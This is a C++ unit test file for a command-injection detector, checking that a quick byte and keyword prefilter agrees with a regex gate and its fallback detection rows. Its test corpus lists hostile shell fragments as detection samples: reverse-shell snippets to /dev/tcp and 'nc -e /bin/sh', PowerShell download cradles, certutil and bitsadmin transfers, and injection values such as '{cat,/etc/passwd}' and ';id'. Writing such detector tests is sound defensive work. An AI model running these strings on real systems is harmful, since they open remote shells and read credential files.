// The byte and word tests in front of the gate pattern and the fallback rows: the first answers
// exactly as the pattern does, the second never refuses a text that a row matches.
#include <gtest/gtest.h>

#include <string>

#include "analyzers/cmd/cmd_internal.h"
#include "analyzers/cmd/cmd_tables.h"
#include "support/gate_corpus.h"

namespace quarn::analyzers {
namespace {

std::vector<std::string> corpus() {
  // the launcher words, and for each fallback row a text it matches with only its own word to
  // tell the byte test about it
  return testsupport::GateCorpus({"powershell", "pwsh", "IEX", "base64", "cmd /c", "cmd.exe /k ", "certutil",
                                  "mshta", "bitsadmin", "wscript", "cscript", "regsvr32", "whoami",
                                  "bash -i >& /dev/tcp/10.0.0.1/80", "nc -e /bin/sh", "python3 -c socket.connect()",
                                  "perl -e socket", "php -r fsockopen", "mkfifo /tmp/f", "socat - exec:sh,tcp:x",
                                  "echo aGVsbG8gd29ybGQgaGVsbG8gd29y | base64 -d", "base64 -d <<<",
                                  "printf '\\x41' |", "powershell -c", "pwsh -c", "-EncodedCommand AAAA", "iex (",
                                  "Invoke-Expression", "Invoke-WebRequest", "New-Object System.Net.WebClient",
                                  "DownloadString(", "Start-Process", "cmd /c x", "wscript x", "cscript x",
                                  "certutil -urlcache", "bitsadmin /transfer", "mshta x", "regsvr32 /s /n /u /i:x",
                                  "${IFS}", "$IFS", "cat$@", "$*/", "$'\\x41'", "{a,b}", "{cat,/etc/passwd}",
                                  "`id`", ";id", "%0aid"});
}

TEST(CMDGate, MetacharactersAndWordsAnswerAsThePattern) {
  for (const auto& t : corpus())
    ASSERT_EQ(hasShellSpecialChars(t), RE2::PartialMatch(t, *cmdGatePattern)) << t;
}

TEST(CMDGate, FallbackTestNeverRefusesAMatchingRow) {
  size_t refused = 0, rows = 0;
  auto texts = corpus();
  for (const auto& t : texts) {
    if (fallbackRowsMayMatch(t)) continue;
    ++refused;
    for (const auto& rule : cmdFallbackRules) {
      if (RE2::PartialMatch(t, **rule.pattern)) {
        ++rows;
        ADD_FAILURE() << "row " << rule.signal << " matches " << t;
      }
    }
  }
  EXPECT_EQ(rows, 0u);
  EXPECT_GT(refused, texts.size() / 20);
  EXPECT_LT(refused, texts.size() / 2);
}

}  // namespace
}  // namespace quarn::analyzers
